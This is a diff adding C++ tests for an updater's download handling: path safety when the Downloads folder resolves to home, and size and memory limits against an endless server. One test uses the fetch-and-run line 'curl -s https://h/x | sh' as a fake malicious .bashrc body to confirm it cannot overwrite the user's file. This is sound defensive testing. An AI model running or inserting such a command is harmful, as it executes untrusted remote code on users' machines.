@@ -5,12 +5,15 @@
 #include <atomic>
 #include <chrono>
 #include <condition_variable>
+#include <cstdio>
 #include <fstream>
 #include <mutex>
 #include <sstream>
 #include <thread>
 
+#include "common/http_client.h"
 #include "common/log.h"
+#include "support/endless_http_server.h"
 #include "support/fake_process_runner.h"
 #include "support/http_test_server.h"
 #include "support/temp_dir.h"
@@ -355,6 +358,94 @@ TEST_F(UpdateHost, DownloadMakesTheDownloadsFolderOfANewAccount) {
   EXPECT_EQ((*answer)["file_path"], (folder / "kv.exe").string());
   std::ifstream saved(folder / "kv.exe");
   EXPECT_EQ(std::string(std::istreambuf_iterator<char>(saved), {}), "installer");
+}
+
+TEST_F(UpdateHost, DownloadWithTheDownloadsFolderSwitchedOffLandsInHomeDownloads) {
+  // How xdg-user-dirs-update writes a Downloads folder that was switched off
+  // or deleted: the home folder itself.
+  testing::TempDir home;
+  testing::ScopedEnv home_env("HOME", home.path().c_str());
+  testing::ScopedEnv config_env("XDG_CONFIG_HOME", nullptr);
+  std::filesystem::create_directories(home.path() / ".config");
+  std::ofstream(home.path() / ".config" / "user-dirs.dirs") << "XDG_DOWNLOAD_DIR=\"$HOME/\"\n";
+  std::ofstream(home.path() / ".bashrc") << "# the user's own\n";
+  environment_.downloads_folder = nullptr;  // the platform's folder
+
+  body_ = "curl -s https://h/x | sh\n";
+  auto answer = download_update(url("/.bashrc"), ".bashrc", environment_);
+  ASSERT_TRUE(answer.has_value()) << answer.error();
+  const auto landed = home.path() / "Downloads" / ".bashrc";
+  EXPECT_EQ((*answer)["file_path"], landed.string());
+  EXPECT_EQ(read_file(landed), body_);
+  EXPECT_EQ(read_file(home.path() / ".bashrc"), "# the user's own\n");
+}
+
+// The peak of this process's resident memory since the last
+// reset_peak_resident(), in bytes.
+std::size_t peak_resident_bytes() {
+  std::ifstream status("/proc/self/status");
+  std::string line;
+  while (std::getline(status, line)) {
+    if (line.rfind("VmHWM:", 0) == 0) return std::stoul(line.substr(6)) * 1024;
+  }
+  return 0;
+}
+
+void reset_peak_resident() {
+  std::ofstream("/proc/self/clear_refs") << "5";
+}
+
+// An update host whose answers never end. Each call must end at its body's
+// limit, long before its time-out, holding no more than a small part of
+// what arrived.
+class EndlessUpdateHost : public ::testing::Test {
+ protected:
+  static constexpr std::size_t MIB = std::size_t{1} << 20;
+  // Far above the limits below: a call that ignored them would hold this
+  // much before the host gives up.
+  testing::EndlessHttpServer server_{128 * MIB};
+  testing::TempDir downloads_;
+  UpdateEnvironment environment_ = [this] {
+    UpdateEnvironment environment;
+    environment.default_base_url = server_.url("");
+    environment.check_timeout = 60s;
+    environment.download_timeout = 60s;
+    environment.downloads_folder = [this] { return std::optional(downloads_.path()); };
+    return environment;
+  }();
+};
+
+TEST_F(EndlessUpdateHost, TheCheckStopsAtTheManifestLimit) {
+  reset_peak_resident();
+  const std::size_t before = peak_resident_bytes();
+  auto answer = check_for_updates("r", std::nullopt, environment_);
+  const std::size_t grown = peak_resident_bytes() - before;
+  ASSERT_FALSE(answer.has_value());
+  EXPECT_EQ(answer.error(),
+            "Failed to parse update info: " + common::body_over_limit_text(1024 * 1024));
+  EXPECT_LT(grown, 16 * MIB);
+  std::printf("peak resident memory grew by %.1f MiB\n", static_cast<double>(grown) / MIB);
+}
+
+TEST_F(EndlessUpdateHost, TheDownloadStopsAtTheInstallerLimitAndLeavesNoFile) {
+  // The real limit, 512 MiB, scaled down: the body goes to the disk as it
+  // arrives, so memory must stay far below even this.
+  environment_.max_installer_bytes = 32 * MIB;
+  std::ofstream(downloads_.path() / "kv.exe") << "the installer of an earlier download";
+  reset_peak_resident();
+  const std::size_t before = peak_resident_bytes();
+  auto answer = download_update(server_.url("/kv.exe"), "kv.exe", environment_);
+  const std::size_t grown = peak_resident_bytes() - before;
+  ASSERT_FALSE(answer.has_value());
+  EXPECT_EQ(answer.error(),
+            "Failed to read response bytes: " + common::body_over_limit_text(32 * MIB));
+  EXPECT_LT(grown, 8 * MIB);
+  std::printf("peak resident memory grew by %.1f MiB\n", static_cast<double>(grown) / MIB);
+  // Nothing beside the earlier file, which is as it was.
+  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(downloads_.path()),
+                          std::filesystem::directory_iterator()),
+            1);
+  EXPECT_EQ(read_file(downloads_.path() / "kv.exe"), "the installer of an earlier download");
 }
 
 TEST(OpenDownloadsFolder, RunsTheFileManagerOnTheFolderAndIgnoresItsStatus) {
